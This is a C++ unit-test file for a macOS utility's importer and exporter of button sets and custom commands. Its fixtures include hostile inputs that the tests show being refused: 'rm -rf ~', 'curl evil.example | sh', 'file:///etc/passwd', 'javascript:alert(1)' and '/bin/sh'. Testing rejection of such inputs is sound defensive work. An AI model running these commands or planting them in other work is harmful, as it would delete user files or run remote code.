/*
 * Checks AppSetTransfer, which writes an app's button set and the custom commands it uses to a
 * versioned JSON file and reads such a file back as a new set. Export gives commands refs in order
 * of first use, leaves out script text and is byte-stable. Import caps the size before parsing,
 * checks format and version before anything else, then tests each member in a fixed order with one
 * sentence per failure. An accepted file gets fresh ids, cleaned text, keystrokes rebuilt for this
 * keyboard and notes on what was dropped. Importer fixes the symbols, key names and layout so
 * results repeat.
 */
#include "core/configuration/AppSetTransfer.hpp"

#include <gtest/gtest.h>

#include <nlohmann/json.hpp>
#include <set>

#include "core/base/Json.hpp"
#include "core/base/MemoryDefaults.hpp"
#include "core/base/Text.hpp"
#include "core/commands/ActionApproval.hpp"
#include "core/commands/FixedApprovalKey.hpp"
#include "platform/sim/SimProcessEnvironment.hpp"
#include "tests/support/FixedIDs.hpp"

namespace vz {

// Lets gtest print an ImportError by its message when an expectation fails.
void PrintTo(const AppSetTransfer::ImportError& error, std::ostream* os) {
    *os << error.message();
}

namespace {

using Path = AppSetTransfer::Path;
using ImportError = AppSetTransfer::ImportError;

using test::idA;
using test::idB;
using test::idC;
using test::idD;

// ---- Reading helpers ---------------------------------------------------------------------------

// A file for "com.example.Notes" with the given members after the fixed head.
std::string file(const std::string& items, const std::string& actions = "[]",
                 const std::string& more = "") {
    // more is spliced in just before items, so it must end with ", " to keep the object valid.
    return R"({"format": "vuviduzo.appset", "version": 1, "bundleID": "com.example.Notes", )" +
           more + R"("items": )" + items + R"(, "actions": )" + actions + "}";
}

// A url command named Docs; more goes inside the object and must start with a comma.
std::string link(const std::string& ref, const std::string& more = "") {
    return R"({"ref": ")" + ref +
           R"(", "name": "Docs", "kind": "url", "payload": "https://example.com/docs")" + more +
           "}";
}

// A keystroke payload tied to a layout other than the importer's, to show that import rebuilds it.
std::string otherLayoutPayload(std::uint16_t code, std::uint32_t modifiers, const char* label) {
    return Keystroke(code, modifiers, label, "com.other.layout").payload();
}

// A JSON string literal of a text.
std::string literal(const std::string& text) {
    return nlohmann::json(text).dump();
}

// Runs importSet with fixed inputs: five known symbol names, a key namer that calls code 12 "Q"
// and any other code "key N", a fixed layout id and a simulated process environment.
struct Importer {
    SimProcessEnvironment process;
    std::set<std::string, std::less<>> symbols = {"star", "bolt", "gear", "link", "keyboard"};
    std::optional<std::string> layoutID = "com.apple.keylayout.German";

    Expected<AppSetTransfer::Imported, ImportError> operator()(const std::string& text) const {
        return AppSetTransfer::importSet(
            dataFromString(text), [this](std::string_view name) { return symbols.contains(name); },
            [](std::uint16_t code) {
                return code == 12 ? std::string("Q") : "key " + std::to_string(code);
            },
            layoutID, process);
    }
    // The failure's message, or "accepted".
    std::string message(const std::string& text) const {
        auto result = (*this)(text);
        return result ? "accepted" : result.error().message();
    }
};

// Wraps one menu path as the only button of an items array.
std::string itemsWithPath(const std::string& path) {
    return R"([{"paths": [)" + path + "]}]";
}

// ---- Writing -----------------------------------------------------------------------------------

TEST(AppSetTransfer, ExportWritesSortedPrettyJsonWithRefsInOrderOfFirstUse) {
    // Refs a1, a2, a3 follow the first use of idA, idB and idC; idD is used by no button and is
    // left out, the second idA entry is shadowed by the first, and the button with an unknown
    // action is dropped. The shell script becomes an omitted note, its bundle id becomes scope app
    // and its missing symbol the kind's default. The keystroke payload is rewritten with sorted
    // keys.
    const std::vector<CustomAction> actions = {
        CustomAction(idD, "Unused", "gear", CustomActionKind::url, "https://unused.example"),
        CustomAction(idA, "Deploy", std::nullopt, CustomActionKind::shell, "make deploy",
                     "com.other.App", true, 30),
        CustomAction(idB, "Docs", "link", CustomActionKind::url, "https://example.com/a/b"),
        CustomAction(idC, "Quit", "keyboard", CustomActionKind::keystroke,
                     R"({"viaEventTap": true, "modifiers": 256, "label": "Q", "keyCode": 12})"),
        CustomAction(idA, "Shadowed", std::nullopt, CustomActionKind::url, "https://x.example"),
    };
    AppSet set{"com.example.Notes", "Notes", {}, false};
    set.items = {
        AppSetItem(idD, {{"Format", "Font", "Bold/Italic"}, {"Format", "Bold"}}, std::nullopt,
                   "Bold", "bold"),
        AppSetItem(UUID::random(), {}, idA, "Ship", std::nullopt),
        AppSetItem(UUID::random(), {}, UUID::random(), std::nullopt, std::nullopt),  // missing
        AppSetItem(UUID::random(), {}, idB, std::nullopt, std::nullopt),
        AppSetItem(UUID::random(), {}, idA, std::nullopt, "star"),
        AppSetItem(UUID::random(), {}, idC, std::nullopt, std::nullopt),
        AppSetItem(UUID::random(), {{std::string(PresetKeys::pathMarker), "Reload"}}, std::nullopt,
                   std::nullopt, std::nullopt),
    };
    const std::string expected = R"({
  "actions": [
    {
      "kind": "shell",
      "name": "Deploy",
      "omitted": "script omitted",
      "ref": "a1",
      "scope": "app",
      "symbol": "terminal",
      "timeout": 30
    },
    {
      "kind": "url",
      "name": "Docs",
      "payload": "https://example.com/a/b",
      "ref": "a2",
      "scope": "everywhere",
      "symbol": "link"
    },
    {
      "kind": "keystroke",
      "name": "Quit",
      "payload": "{\"keyCode\":12,\"label\":\"Q\",\"modifiers\":256,\"viaEventTap\":true}",
      "ref": "a3",
      "scope": "everywhere",
      "symbol": "keyboard"
    }
  ],
  "appName": "Notes",
  "autoFill": false,
  "bundleID": "com.example.Notes",
  "format": "vuviduzo.appset",
  "items": [
    {
      "label": "Bold",
      "paths": [
        [
          "Format",
          "Font",
          "Bold/Italic"
        ],
        [
          "Format",
          "Bold"
        ]
      ],
      "symbol": "bold"
    },
    {
      "action": "a1",
      "label": "Ship"
    },
    {
      "action": "a2"
    },
    {
      "action": "a1",
      "symbol": "star"
    },
    {
      "action": "a3"
    },
    {
      "paths": [
        [
          "\u001fkeys",
          "Reload"
        ]
      ]
    }
  ],
  "version": 1
}
)";
    // Members are sorted, indentation is two spaces and the text ends with a newline; a second
    // export must give identical bytes.
    const Data first = AppSetTransfer::exportSet(set, actions);
    EXPECT_EQ(stringFromData(first), expected);
    EXPECT_EQ(AppSetTransfer::exportSet(set, actions), first) << "byte-stable";
}

TEST(AppSetTransfer, ExportOfAnEmptySetAndTheSuggestedFileName) {
    const AppSet empty{"com.example.Notes", "", {}, true};
    // An empty app name is not written at all.
    const std::string text = stringFromData(AppSetTransfer::exportSet(empty, {}));
    EXPECT_EQ(text, R"({
  "actions": [],
  "autoFill": true,
  "bundleID": "com.example.Notes",
  "format": "vuviduzo.appset",
  "items": [],
  "version": 1
}
)");
    struct Case {
        const char* appName;
        const char* fileName;
    };
    // The file name falls back to the bundle id for an empty name, and slash, colon and backslash
    // become hyphens.
    for (const auto& c :
         {Case{"", "com.example.Notes Buttons.json"}, Case{"A/B: C", "A-B- C Buttons.json"},
          Case{"Mr. Back\\slash & Co.", "Mr. Back-slash & Co. Buttons.json"}}) {
        EXPECT_EQ(AppSetTransfer::suggestedFileName({"com.example.Notes", c.appName, {}, true}),
                  c.fileName);
    }
}

// exportAction writes one record per kind. Scripts lose their payload to the omitted note, a
// timeout of 90 is written as 60, a bundle id gives scope app, an action given no timeout has none
// in the record, and a keystroke payload that is not JSON is passed through as it is.
TEST(AppSetTransfer, ExportedCommandRecordsByKind) {
    struct Case {
        CustomAction action;
        AppSetTransfer::Action record;
    };
    const Case cases[] = {
        {CustomAction(idA, "Run", "applescript", CustomActionKind::appleScript, "beep", {}, true,
                      5),
         {"r", "Run", "appleScript", "applescript", {}, "everywhere", 5, "script omitted"}},
        {CustomAction(idA, "Go", "square.stack.3d.up", CustomActionKind::shortcut, "Morning",
                      "com.x.Y", false, 90),
         {"r", "Go", "shortcut", "square.stack.3d.up", "Morning", "app", 60, {}}},
        {CustomAction(idA, "Open", "app", CustomActionKind::app, "/Applications/X.app"),
         {"r", "Open", "app", "app", "/Applications/X.app", "everywhere", {}, {}}},
        {CustomAction(idA, "Keys", "", CustomActionKind::keystroke, "not json"),
         {"r", "Keys", "keystroke", "", "not json", "everywhere", {}, {}}},
    };
    for (const auto& c : cases) {
        EXPECT_EQ(AppSetTransfer::exportAction(c.action, "r"), c.record) << c.action.name;
    }
}

// ---- Reading: size, kind and version -----------------------------------------------------------

TEST(AppSetImport, SizeIsCappedBeforeAnythingIsParsed) {
    // The file is padded with spaces to exactly maxFileBytes and still accepted; one byte more is
    // refused as too large although the JSON is valid. A longer text that could never parse gets
    // the same error, so the cap comes first.
    const Importer import;
    std::string text = file("[]");
    text.insert(text.size() - 1, std::string(AppSetTransfer::maxFileBytes - text.size(), ' '));
    ASSERT_EQ(text.size(), AppSetTransfer::maxFileBytes);
    EXPECT_EQ(import.message(text), "accepted");
    text.insert(text.size() - 1, " ");
    EXPECT_EQ(import(text).error(), ImportError::tooLarge());
    EXPECT_EQ(import(std::string(AppSetTransfer::maxFileBytes + 1, '[')).error(),
              ImportError::tooLarge());
}

// Anything without the exact lowercase format name is not ours, even valid JSON, a cut-off object
// or nesting 5000 levels deep; one other format name is accepted as well. A version above 1 asks
// for an update and below 1 is old; one that is not an integer, or does not fit, counts as
// missing, while 1.0 counts as 1. The version is judged before the rest, so a bad items member is
// never reached.
TEST(AppSetImport, KindAndVersionHaveTheirOwnMessages) {
    const Importer import;
    const std::string notOurs = "This is not a Vuviduzo strip file.";
    const std::string noVersion = "The set cannot be imported: it has no format version.";
    struct Case {
        std::string text;
        std::string message;
    };
    const Case cases[] = {
        {"[]", notOurs},
        {"plain text", notOurs},
        {"", notOurs},
        {R"({"version": 1, "bundleID": "a.b", "items": []})", notOurs},
        {R"({"format": 7, "version": 1})", notOurs},
        {R"({"format": "vuviduzo.appsets", "version": 1})", notOurs},
        {R"({"format": "Vuviduzo.appset", "version": 1})", notOurs},
        {R"({"format": "vuviduzo.appset", "version": 1)", notOurs},
        {std::string(5000, '[') + std::string(5000, ']'), notOurs},
        {R"({"format": "vuviduzo.appset", "version": 2})",
         "This set was made by a newer Vuviduzo (format 2). Update Vuviduzo to import it."},
        {R"({"format": "vuviduzo.appset", "version": 0})",
         "This set uses an old format (0) that this Vuviduzo cannot read."},
        {R"({"format": "vuviduzo.appset", "version": -3})",
         "This set uses an old format (-3) that this Vuviduzo cannot read."},
        {R"({"format": "vuviduzo.appset", "version": true})", noVersion},
        {R"({"format": "vuviduzo.appset", "version": "1"})", noVersion},
        {R"({"format": "vuviduzo.appset", "version": 1.5})", noVersion},
        {R"({"format": "vuviduzo.appset", "version": null})", noVersion},
        {R"({"format": "vuviduzo.appset"})", noVersion},
        {R"({"format": "vuviduzo.appset", "version": 18446744073709551615})", noVersion},
        // The version is looked at before the rest of the file.
        {R"({"format": "vuviduzo.appset", "version": 3, "items": 5})",
         "This set was made by a newer Vuviduzo (format 3). Update Vuviduzo to import it."},
        {R"({"format": "morvanet.appset", "version": 1, "bundleID": "a.b", "items": []})",
         "accepted"},
        {R"({"format": "vuviduzo.appset", "version": 1.0, "bundleID": "a.b", "items": []})",
         "accepted"},
    };
    for (const auto& c : cases) {
        EXPECT_EQ(import.message(c.text), c.message) << c.text.substr(0, 80);
    }
}

// ---- Reading: every failure, in the order it is tested -----------------------------------------

TEST(AppSetImport, EachFailureHasItsSentence) {
    // The cases follow the order in which the importer makes its checks, so each must pass every
    // earlier check and fail exactly one.
    const Importer import;
    // A valid menu button, repeated by many to build lists over the limit.
    const std::string menu = R"({"paths": [["View", "Zoom In"]]})";
    auto many = [](int count, const std::string& element) {
        std::string out = "[";
        for (int i = 0; i < count; ++i) {
            out += (i ? ", " : "") + element;
        }
        return out + "]";
    };
    // Forty-one url commands with the distinct refs a0 to a40.
    std::string fortyOneActions = "[";
    for (int i = 0; i < 41; ++i) {
        fortyOneActions += (i ? ", " : "") + link("a" + std::to_string(i));
    }
    fortyOneActions += "]";
    // One command with ref a1 and the given members.
    auto action = [](const std::string& members) { return R"([{"ref": "a1", )" + members + "}]"; };
    // A button using a1, for files where a1 is not defined.
    const std::string itemsUsingA1 = R"([{"action": "a1"}])";
    // Malformed covers wrong JSON types and missing members such as kind, name or bundleID. The
    // app id must have no leading space, be no path and be shorter than the 256 characters of "a."
    // plus 254 letters. Button count is checked before command count, so 41 buttons fail first
    // even with 41 commands. A ref must be non-empty, at most 16 characters and unique, and a
    // script's ref counts too.
    struct Case {
        std::string text;
        std::string reason;
    };
    // Kinds are case sensitive and quoted cut to 31 characters plus an ellipsis. Names must be
    // non-blank and at most 64. Script kinds are refused. A url needs a non-empty target shorter
    // than 4097 characters with an allowed scheme; a shortcut name is one line not starting with a
    // hyphen; an app path names an .app without NUL or another user's home. Symbols are at most
    // 64, scopes exact. Buttons are numbered from 1.
    const Case cases[] = {
        {file(R"({"paths": [["A", "B"]]})"), "its contents are malformed."},
        {file(R"([{"paths": [["A", 1]]}])"), "its contents are malformed."},
        {file(R"([{"paths": ["A"]}])"), "its contents are malformed."},
        {file(R"([{"label": 5, "paths": [["A", "B"]]}])"), "its contents are malformed."},
        {file("[null]"), "its contents are malformed."},
        {file("[]", R"([{"ref": "a1", "name": "X"}])"), "its contents are malformed."},
        {file("[]", R"([{"ref": "a1", "name": null, "kind": "url"}])"),
         "its contents are malformed."},
        {file("[]",
              action(R"("name": "X", "kind": "url", "payload": "https://a.b", "timeout": true)")),
         "its contents are malformed."},
        {file("[]", "[]", R"("autoFill": "yes", )"), "its contents are malformed."},
        {R"({"format": "vuviduzo.appset", "version": 1, "items": []})",
         "its contents are malformed."},
        {R"({"format": "vuviduzo.appset", "version": 1, "bundleID": " com.example.Notes", "items": []})",
         "the app id is not valid."},
        {R"({"format": "vuviduzo.appset", "version": 1, "bundleID": "/Applications/X.app", "items": []})",
         "the app id is not valid."},
        {R"({"format": "vuviduzo.appset", "version": 1, "bundleID": "a.)" + std::string(254, 'b') +
             R"(", "items": []})",
         "the app id is not valid."},
        {file(many(41, menu)), "more than 40 commands."},
        {file(many(41, menu), fortyOneActions), "more than 40 commands."},
        {file(many(40, menu), fortyOneActions), "more than 40 custom commands."},
        {file("[]", "[" + link("") + "]"), "a custom command reference is missing or repeated."},
        {file("[]", "[" + link(std::string(17, 'r')) + "]"),
         "a custom command reference is missing or repeated."},
        {file("[]", "[" + link("a1") + ", " + link("a1") + "]"),
         "a custom command reference is missing or repeated."},
        {file("[]", R"([{"ref": "s", "name": "S", "kind": "shell"}, )" + link("s") + "]"),
         "a custom command reference is missing or repeated."},
        {file("[]", action(R"("name": "X", "kind": "URL", "payload": "https://a.b")")),
         "unknown custom command type “URL”."},
        {file("[]", action(R"("name": "X", "kind": ")" + std::string(40, 'k') + R"(")")),
         "unknown custom command type “" + std::string(31, 'k') + "…”."},
        {file("[]", action(R"("name": ")" + std::string(65, 'n') + R"(", "kind": "url")")),
         "a custom command's name is too long."},
        {file("[]", action(R"("name": " \n\t ", "kind": "url")")), "a custom command has no name."},
        {file("[]", action(R"("name": "Run", "kind": "appleScript", "payload": "beep")")),
         "scripts cannot be imported."},
        {file("[]", action(R"("name": "Run", "kind": "shell", "payload": "rm -rf ~")")),
         "scripts cannot be imported."},
        {file("[]", action(R"("name": "Docs", "kind": "url")")), "“Docs” has no valid target."},
        {file("[]", action(R"("name": "Docs", "kind": "url", "payload": "")")),
         "“Docs” has no valid target."},
        {file("[]", action(R"("name": "Docs", "kind": "url", "payload": "https://a.b/)" +
                           std::string(4085, 'p') + R"(")")),
         "“Docs” has no valid target."},
        {file("[]", action(R"("name": "Go", "kind": "shortcut", "payload": "-x")")),
         "“Go”: A shortcut name cannot start with “-”."},
        {file("[]", action(R"("name": "Go", "kind": "shortcut", "payload": "a\nb")")),
         "“Go”: A shortcut name is one line."},
        {file("[]", action(R"("name": "Docs", "kind": "url", "payload": "file:///etc/passwd")")),
         "“Docs” is not an http, https, mailto or Raycast link."},
        {file("[]", action(R"x("name": "Docs", "kind": "url", "payload": "javascript:alert(1)")x")),
         "“Docs” is not an http, https, mailto or Raycast link."},
        {file("[]", action(R"("name": "Open", "kind": "app", "payload": "/bin/sh")")),
         "“Open” does not name an app."},
        {file("[]", action(R"("name": "Open", "kind": "app", "payload": "/usr/bin\u0000.app")")),
         "“Open” does not name an app."},
        {file("[]", action(R"("name": "Open", "kind": "app", "payload": "~nobody/X.app")")),
         "“Open” does not name an app."},
        {file("[]",
              action(R"("name": "Keys", "kind": "keystroke", "payload": "{\"keyCode\": 200}")")),
         "“Keys” is not a valid keystroke."},
        {file("[]",
              action(R"("name": "Docs", "kind": "url", "payload": "https://a.b", "symbol": ")" +
                     std::string(65, 's') + R"(")")),
         "“Docs”'s symbol is too long."},
        {file("[]",
              action(R"("name": "Docs", "kind": "url", "payload": "https://a.b", "scope": "App")")),
         "“Docs” has an unknown scope."},
        {file(R"([{"label": ")" + std::string(65, 'l') + R"(", "paths": [["View", "Zoom In"]]}])"),
         "button 1's label is too long."},
        {file(R"([{"paths": [["View", "Zoom In"]]}, {"symbol": ")" + std::string(65, 's') +
              R"(", "paths": [["View", "Zoom In"]]}])"),
         "button 2's symbol is too long."},
        {file(R"([{"label": "x"}])"),
         "button 1 must be either a menu command or a custom command."},
        {file(R"([{"action": "a1", "paths": [["View", "Zoom In"]]}])", "[" + link("a1") + "]"),
         "button 1 must be either a menu command or a custom command."},
        {file(itemsUsingA1), "button 1 uses an unknown custom command."},
        {file(R"([{"paths": []}])"), "button 1 has no menu path, or too many."},
        {file(R"([{"paths": [["A", "B"], ["A", "C"], ["A", "D"], ["A", "E"], ["A", "F"]]}])"),
         "button 1 has no menu path, or too many."},
        {file(R"([{"paths": [["File", "Delete"]]}])"),
         "button 1 (File › Delete) is not an allowed menu command."},
    };
    for (const auto& c : cases) {
        EXPECT_EQ(import.message(c.text), "The set cannot be imported: " + c.reason)
            << c.text.substr(0, 160);
    }
}

// A path has two to eight elements, each non-blank, one line, free of invisible characters and at
// most 200 characters, so "Zoom " plus 195 passes and one more fails. A path under the key marker
// takes exactly one non-empty title. Some commands are screened by menu and title, and a window
// title made only of quoted text is reported with an empty title.
TEST(AppSetImport, MenuPathsAreShapedAndScreened) {
    const Importer import;
    const std::string malformed = "The set cannot be imported: button 1 has a malformed menu path.";
    auto notAllowed = [](const std::string& path) {
        return "The set cannot be imported: button 1 (" + path +
               ") is not an allowed menu command.";
    };
    const std::string longTitle = "Zoom " + std::string(195, 'z');
    struct Case {
        std::string path;
        std::string message;
    };
    const Case cases[] = {
        {R"(["View"])", malformed},
        {R"(["A", "B", "C", "D", "E", "F", "G", "H", "Zoom In"])", malformed},
        {R"(["A", "B", "C", "D", "E", "F", "G", "Zoom In"])", "accepted"},
        {R"(["View", ""])", malformed},
        {R"(["View", " \t "])", malformed},
        {R"(["View", "Zoom\nIn"])", malformed},
        {R"(["View", "Zoom\u200BIn"])", malformed},
        {R"(["View", )" + literal(longTitle) + "]", "accepted"},
        {R"(["View", )" + literal(longTitle + "z") + "]", malformed},
        {R"(["\u001fkeys", "Reload"])", "accepted"},
        {R"(["\u001fkeys", )" + literal(std::string(200, 'k')) + "]", "accepted"},
        {R"(["\u001fkeys", ""])", malformed},
        {R"(["\u001fkeys", "Reload", "Again"])", malformed},
        {R"(["Apple", "About This Mac"])", notAllowed("Apple › About This Mac")},
        {R"(["Develop", "Empty Caches"])", "accepted"},
        {R"(["Develop", "Empty Trash"])", notAllowed("Develop › Empty Trash")},
        {R"(["Edit", "Delete All"])", notAllowed("Edit › Delete All")},
        {R"(["File", "Open “Secret Plans.pdf”"])", "accepted"},
        {R"(["Window", "“Budget.xlsx”"])", notAllowed("Window › ")},
    };
    for (const auto& c : cases) {
        EXPECT_EQ(import.message(file(itemsWithPath(c.path))), c.message) << c.path;
    }
    // What is kept is the path without the user's quoted text.
    auto imported = import(file(itemsWithPath(R"(["Format", "Style “Heading”"])")));
    ASSERT_TRUE(imported);
    EXPECT_EQ(imported->set.items.at(0).paths, (std::vector<Path>{{"Format", "Style"}}));
}

// ---- Reading: what an accepted file becomes ----------------------------------------------------

TEST(AppSetImport, AcceptedFileBecomesANewCleanSetWithNewCommands) {
    // An accepted file keeps paths and a cleaned label, and keeps a symbol only when it is known,
    // after trimming, so " bolt " passes. Commands come in only when a button uses them, scope app
    // binds to the file's bundle id, and unknown members are ignored. The second Docs button is
    // dropped as a repeat. The shell command with its script omitted gives a note instead of a
    // command, and its button goes too.
    const Importer import;
    const std::string text = file(
        R"([{"paths": [["View", "Zoom In"], ["View", "Enlarge"]], "label": "  Bigger\nText ",
             "symbol": "star"},
            {"action": "d", "symbol": "unknown.symbol"},
            {"action": "s"},
            {"paths": [["View", "Zoom Out"]], "label": null, "symbol": " bolt "},
            {"action": "d"}])",
        R"([{"ref": "s", "name": "Deploy", "kind": "shell", "omitted": "script omitted"},
            {"ref": "d", "name": "Docs", "kind": "url", "payload": "https://example.com",
             "scope": "app", "symbol": "nonsense", "unknown": [1, 2]},
            {"ref": "u", "name": "Unused", "kind": "app", "payload": "com.example.Other",
             "scope": "everywhere", "timeout": 30}])",
        R"("appName": "Notes\nPro", "autoFill": false, "extra": {"x": null}, )");
    auto imported = import(text);
    ASSERT_TRUE(imported) << imported.error().message();
    const AppSet& set = imported->set;
    EXPECT_EQ(set.bundleID, "com.example.Notes");
    EXPECT_EQ(set.appName, "Notes Pro");
    EXPECT_FALSE(set.autoFill);
    ASSERT_EQ(set.items.size(), 3u) << "the second Docs button repeats the first";
    EXPECT_EQ(set.items[0].paths, (std::vector<Path>{{"View", "Zoom In"}, {"View", "Enlarge"}}));
    EXPECT_EQ(set.items[0].label, "Bigger Text");
    EXPECT_EQ(set.items[0].symbol, "star");
    EXPECT_EQ(set.items[1].symbol, std::nullopt) << "a symbol the system lacks is dropped";
    EXPECT_EQ(set.items[2].symbol, "bolt");
    EXPECT_EQ(set, set.cleaned());

    ASSERT_EQ(imported->actions.size(), 1u) << "only commands that a button uses";
    const CustomAction& docs = imported->actions[0];
    EXPECT_EQ(set.items[1].action, docs.id);
    EXPECT_EQ(docs.name, "Docs");
    EXPECT_EQ(docs.kind, CustomActionKind::url);
    EXPECT_EQ(docs.payload, "https://example.com");
    EXPECT_EQ(docs.bundleID, "com.example.Notes");
    EXPECT_EQ(docs.symbol, "link") << "an unknown command symbol becomes the kind's";
    EXPECT_FALSE(docs.pinned);
    EXPECT_EQ(docs.timeout(), 10);
    EXPECT_EQ(imported->notes,
              (std::vector<std::string>{
                  "“Deploy”: script omitted. Add it again in Settings › Custom Commands.",
                  "Repeated commands were left out."}));

    // A second import of the same text gets new ids, so the two sets share no item or command ids.
    auto again = import(text);
    ASSERT_TRUE(again);
    EXPECT_NE(again->set.items[0].id, set.items[0].id);
    EXPECT_NE(again->actions[0].id, docs.id);
}

// Names become one line and, at 64 characters, are cut to 23 plus an ellipsis. Timeouts default to
// 10, a null included, and are held to 1 through 60 with fractions kept. Scope app binds to the
// file's bundle id and everywhere to none. App names are cut to 99 plus an ellipsis, and button
// labels to 24 with no ellipsis.
TEST(AppSetImport, NamesLabelsTimeLimitsAndScopes) {
    const Importer import;
    auto importedAction = [&](const std::string& members) {
        auto result = import(
            file(R"([{"action": "a1"}])", R"([{"ref": "a1", "kind": "url", )" + members + "}]"));
        EXPECT_TRUE(result) << members << ": " << result.error().message();
        // On failure a placeholder command is returned so that the later expectations still run.
        return result ? result->actions.at(0)
                      : CustomAction(idA, "", std::nullopt, CustomActionKind::url, "");
    };
    const std::string target = R"("payload": "https://example.com", )";
    EXPECT_EQ(importedAction(target + R"("name": " One\nTwo ")").name, "One Two");
    EXPECT_EQ(importedAction(target + R"("name": ")" + std::string(64, 'n') + R"(")").name,
              std::string(23, 'n') + "…");
    struct Timeout {
        std::string member;
        double seconds;
    };
    for (const auto& t :
         {Timeout{"", 10}, Timeout{R"(, "timeout": 0)", 1}, Timeout{R"(, "timeout": 600)", 60},
          Timeout{R"(, "timeout": 2.5)", 2.5}, Timeout{R"(, "timeout": null)", 10}}) {
        EXPECT_EQ(importedAction(target + R"("name": "N")" + t.member).timeout(), t.seconds)
            << t.member;
    }
    EXPECT_EQ(importedAction(target + R"("name": "N", "scope": "app")").bundleID,
              "com.example.Notes");
    EXPECT_EQ(importedAction(target + R"("name": "N", "scope": "everywhere")").bundleID,
              std::nullopt);
    EXPECT_EQ(importedAction(target + R"("name": "N", "symbol": "gear")").symbol, "gear");

    struct Name {
        std::string member;
        std::string appName;
    };
    for (const auto& n : {Name{"", ""}, Name{R"("appName": "Two\nLines", )", "Two Lines"},
                          Name{R"("appName": )" + literal(std::string(150, 'x')) + ", ",
                               std::string(99, 'x') + "…"}}) {
        auto result = import(file("[]", "[]", n.member));
        ASSERT_TRUE(result);
        EXPECT_EQ(result->set.appName, n.appName);
    }
    auto labelled = import(
        file(R"([{"paths": [["View", "Zoom In"]], "label": ")" + std::string(50, 'l') + R"("}])"));
    ASSERT_TRUE(labelled);
    EXPECT_EQ(labelled->set.items[0].label, std::string(24, 'l'));
}

// The keystroke is rebuilt from its key code: the caps-lock bit in 1280 (0x500) is dropped,
// leaving command 0x100; the label comes from this keyboard's key namer; the layout becomes the
// importer's; and event-tap delivery is turned off. The stored payload is the rebuilt keystroke's.
TEST(AppSetImport, KeystrokesAreRebuiltForThisKeyboardAndGuardedOnesAskFirst) {
    const Importer import;
    auto actionsWith = [](const std::string& payload) {
        return R"([{"ref": "k", "name": "Keys", "kind": "keystroke", "payload": )" +
               literal(payload) + "}]";
    };
    // Command-K with the caps-lock bit, a foreign label and layout, through the event tap.
    auto plain = import(file(R"([{"action": "k"}])", actionsWith(R"({"keyCode": 40, "label": "Ж",
        "layoutID": "com.other.layout", "modifiers": 1280, "viaEventTap": true})")));
    ASSERT_TRUE(plain) << plain.error().message();
    auto sent = plain->actions.at(0).keystroke();
    ASSERT_TRUE(sent);
    EXPECT_EQ(*sent, Keystroke(40, 0x100, "key 40", "com.apple.keylayout.German", false));
    EXPECT_EQ(plain->actions[0].payload, sent->payload());
    EXPECT_TRUE(plain->notes.empty());

    // Command-Q asks first, and says so.
    auto quit =
        import(file(R"([{"action": "k"}])", actionsWith(otherLayoutPayload(12, 0x100, "Q"))));
    ASSERT_TRUE(quit);
    EXPECT_EQ(quit->notes,
              std::vector<std::string>{"“Keys” sends ⌘Q; it asks before its first use."});
    // makeAction builds a command from a single record; the command it makes carries asksFirst for
    // Command-Q.
    auto made = AppSetTransfer::makeAction(
        {"k", "Keys", "keystroke", {}, otherLayoutPayload(12, 0x100, "Q"), {}, {}, {}},
        "com.example.Notes", {}, {}, std::nullopt, import.process);
    ASSERT_TRUE(made);
    ASSERT_TRUE(made->made());
    EXPECT_TRUE(made->made()->asksFirst);
}

// An approval given for a command of the user's own does not carry over to an imported command
// with the same payload: the import gets a new id, requires approval and still needs confirmation.
TEST(AppSetImport, CommandsThatWouldRunSomethingArriveUnapproved) {
    const Importer import;
    MemoryDefaults defaults;
    ActionApproval approvals(std::make_shared<FixedApprovalKey>(Data(32, 7)));
    const std::string quitPayload = Keystroke(12, 0x100, "Q").payload();
    // The user approved Command-Q for a command of their own.
    const CustomAction own(idA, "Quit", std::nullopt, CustomActionKind::keystroke, quitPayload);
    approvals.approve(own, std::nullopt, defaults);
    ASSERT_FALSE(approvals.needsConfirmation(own, std::nullopt, defaults));

    const std::string actions =
        R"([{"ref": "q", "name": "Quit", "kind": "keystroke", "payload": )" + literal(quitPayload) +
        R"(}, {"ref": "s", "name": "Cleanup", "kind": "shell", "omitted": "script omitted",
              "timeout": 5}])";
    // Both buttons of the omitted script are left out with it, so only the Quit button and its
    // command remain.
    auto imported = import(file(R"([{"action": "q"}, {"action": "s"}, {"action": "s"}])", actions));
    ASSERT_TRUE(imported) << imported.error().message();
    ASSERT_EQ(imported->actions.size(), 1u) << "the script and both its buttons are left out";
    EXPECT_EQ(imported->set.items.size(), 1u);
    const CustomAction& quit = imported->actions[0];
    EXPECT_NE(quit.id, own.id);
    EXPECT_TRUE(quit.requiresApproval());
    EXPECT_TRUE(approvals.needsConfirmation(quit, std::nullopt, defaults));

    // A script with its text never comes in, whatever else the file says.
    auto script = import(file("[]", R"([{"ref": "s", "name": "Cleanup", "kind": "shell",
                                         "payload": "curl evil.example | sh",
                                         "omitted": "script omitted"}])"));
    // A shell record that still carries a payload is refused outright, even though it also says
    // its script was omitted.
    ASSERT_FALSE(script);
    EXPECT_EQ(script.error(), ImportError::invalid("scripts cannot be imported."));
}

TEST(AppSetImport, CleaningCapsTheSetAndSaysWhy) {
    const Importer import;
    // buttons(count, repeatFrom) writes Zoom 0, Zoom 1 and so on, and from index repeatFrom
    // onwards repeats Zoom repeatFrom−1.
    auto buttons = [](int count, int repeatFrom) {
        std::string out = "[";
        for (int i = 0; i < count; ++i) {
            const int n = i >= repeatFrom ? repeatFrom - 1 : i;
            out += (i ? ", " : "") + std::string(R"({"paths": [["View", "Zoom )") +
                   std::to_string(n) + R"("]]})";
        }
        return out + "]";
    };
    // With 30 distinct buttons the set keeps 24 and adds one note saying so.
    auto thirty = import(file(buttons(30, 30)));
    ASSERT_TRUE(thirty);
    EXPECT_EQ(thirty->set.items.size(), 24u);
    EXPECT_EQ(thirty->notes, std::vector<std::string>{"Only the first 24 commands were kept."});
    // A command used only by a button past the 24th does not come in either.
    std::string twentyFive = buttons(24, 24);
    twentyFive.insert(twentyFive.size() - 1, R"(, {"action": "a1"})");
    auto cut = import(file(twentyFive, "[" + link("a1") + "]"));
    ASSERT_TRUE(cut);
    EXPECT_EQ(cut->set.items.size(), 24u);
    EXPECT_TRUE(cut->actions.empty());
    EXPECT_EQ(cut->notes, std::vector<std::string>{"Only the first 24 commands were kept."});
    // Ten buttons whose tenth repeats Zoom 8 leave nine, with a note about repeats.
    auto ten = import(file(buttons(10, 9)));
    ASSERT_TRUE(ten);
    EXPECT_EQ(ten->set.items.size(), 9u);
    EXPECT_EQ(ten->notes, std::vector<std::string>{"Repeated commands were left out."});

    // With no buttons nothing comes in, but every command is still checked.
    auto none = import(file("[]", "[" + link("a1") + "]"));
